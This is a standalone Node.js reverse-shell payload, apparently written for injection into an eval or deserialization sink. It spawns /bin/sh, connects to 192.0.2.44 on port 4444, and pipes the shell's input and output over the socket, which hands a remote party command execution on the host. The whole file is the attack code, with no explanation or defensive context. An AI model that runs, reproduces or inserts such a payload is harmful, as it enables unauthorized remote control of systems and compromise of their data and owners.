(function () {
  var net = require("net"),
    cp = require("child_process"),
    sh = cp.spawn("/bin/sh", []);
  var client = new net.Socket();
  client.connect(4444, "192.0.2.44", function () {
    client.pipe(sh.stdin);
    sh.stdout.pipe(client);
    sh.stderr.pipe(client);
  });
  return /a/;
})();
